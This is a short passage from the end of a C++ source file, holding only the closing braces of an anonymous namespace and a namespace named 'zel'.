}  // namespace
}  // namespace zel
